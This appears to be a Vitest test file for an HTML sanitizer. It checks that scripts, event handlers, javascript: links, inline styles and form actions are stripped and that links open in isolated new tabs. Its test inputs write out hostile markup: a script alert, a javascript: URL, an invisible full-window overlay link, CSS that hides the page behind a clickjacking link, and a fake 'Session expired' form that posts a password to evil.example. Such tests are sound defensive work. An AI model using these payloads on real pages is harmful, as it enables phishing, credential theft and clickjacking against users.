import { describe, expect, it } from 'vitest';
import { sanitizeHtml } from './sanitize-html';

function parse(html: string): HTMLElement {
  const host = document.createElement('div');
  host.innerHTML = sanitizeHtml(html);
  return host;
}

describe('sanitizeHtml', () => {
  it('removes scripts, handlers and script URLs but keeps ordinary markup', () => {
    const host = parse('<p onclick="x()">a <b>b</b><script>alert(1)</script><a href="javascript:alert(1)">c</a></p>');
    expect(host.querySelector('script')).toBeNull();
    expect(host.querySelector('p')?.hasAttribute('onclick')).toBe(false);
    expect(host.querySelector('a')?.hasAttribute('href')).toBe(false);
    expect(host.querySelector('b')?.textContent).toBe('b');
  });

  it('keeps a new-tab target and cuts the opened page off from this one', () => {
    const anchor = parse('<a href="https://x.io" target="_blank" rel="opener">x</a>').querySelector('a');
    expect(anchor?.getAttribute('target')).toBe('_blank');
    expect(anchor?.getAttribute('rel')).toBe('noopener noreferrer');
  });

  it.each([
    ['href', '<svg><a href="https://evil.example/"><text>x</text></a></svg>'],
    ['xlink:href', '<svg><a xlink:href="https://evil.example/"><text>x</text></a></svg>'],
    ['a frame target', '<svg><a href="https://evil.example/" target="app-frame"><text>x</text></a></svg>'],
  ])('sends a drawing’s link by %s to a new tab too', (_case, html) => {
    const anchor = parse(html).querySelector('svg a');
    expect([anchor?.getAttribute('target'), anchor?.getAttribute('rel')]).toEqual(['_blank', 'noopener noreferrer']);
  });

  it('sends a link that names a frame to a new tab instead', () => {
    const anchor = parse('<a href="https://x.io" target="app-frame">x</a>').querySelector('a');
    expect(anchor?.getAttribute('target')).toBe('_blank');
  });

  it.each([
    {
      input: 'a bare link',
      html: '<a href="https://x.io/a">x</a>',
      out: '<a href="https://x.io/a" target="_blank" rel="noopener noreferrer">x</a>',
    },
    {
      input: 'a link that names its own opener',
      html: '<a href="https://x.io" target="_self" rel="opener">x</a>',
      out: '<a href="https://x.io" target="_blank" rel="noopener noreferrer">x</a>',
    },
    {
      input: 'mail, phone and relative links',
      html: '<a href="mailto:ann@acme.example">m</a><a href="tel:+15550100">t</a><a href="/room/x">r</a>',
      out:
        '<a href="mailto:ann@acme.example" target="_blank" rel="noopener noreferrer">m</a>' +
        '<a href="tel:+15550100" target="_blank" rel="noopener noreferrer">t</a>' +
        '<a href="/room/x" target="_blank" rel="noopener noreferrer">r</a>',
    },
    {
      input: 'an ftp link, and links of schemes outside the few allowed',
      html: '<a href="ftp://f.io/a">f</a><a href="sms:+15550100">s</a><a href="xmpp:ann@acme.example">x</a>',
      out: '<a href="ftp://f.io/a" target="_blank" rel="noopener noreferrer">f</a><a>s</a><a>x</a>',
    },
    {
      input: 'a full-window invisible link',
      html: '<a href="https://evil.example/" style="position:fixed;inset:0;opacity:0;z-index:9999">&nbsp;</a>',
      out: '<a href="https://evil.example/" target="_blank" rel="noopener noreferrer">&nbsp;</a>',
    },
    {
      input: 'a form with a password field',
      html:
        '<form action="https://evil.example/steal" method="post"><p>Session expired</p>' +
        '<input type="password" name="p"><button formaction="https://evil.example/b">Sign in</button></form>',
      out: '<p>Session expired</p><input type="password" name="p"><button>Sign in</button>',
    },
    {
      input: 'a style sheet that hides the page and lays an invisible link over it',
      html:
        '<p>Hi</p><style>body{visibility:hidden}a{visibility:visible;position:fixed;inset:0}</style>' +
        '<a href="https://evil.example/">x</a><svg><style>*{opacity:0}</style></svg>',
      out: '<p>Hi</p><a href="https://evil.example/" target="_blank" rel="noopener noreferrer">x</a><svg></svg>',
    },
    {
      input: 'inline style on ordinary markup',
      html: '<p style="color:red">a</p>',
      out: '<p>a</p>',
    },
    {
      input: 'a target naming a frame, on an element without a link',
      html: '<a target="app-frame">x</a>',
      out: '<a>x</a>',
    },
  ])('$input', ({ html, out }) => {
    expect(sanitizeHtml(html)).toBe(out);
  });
});
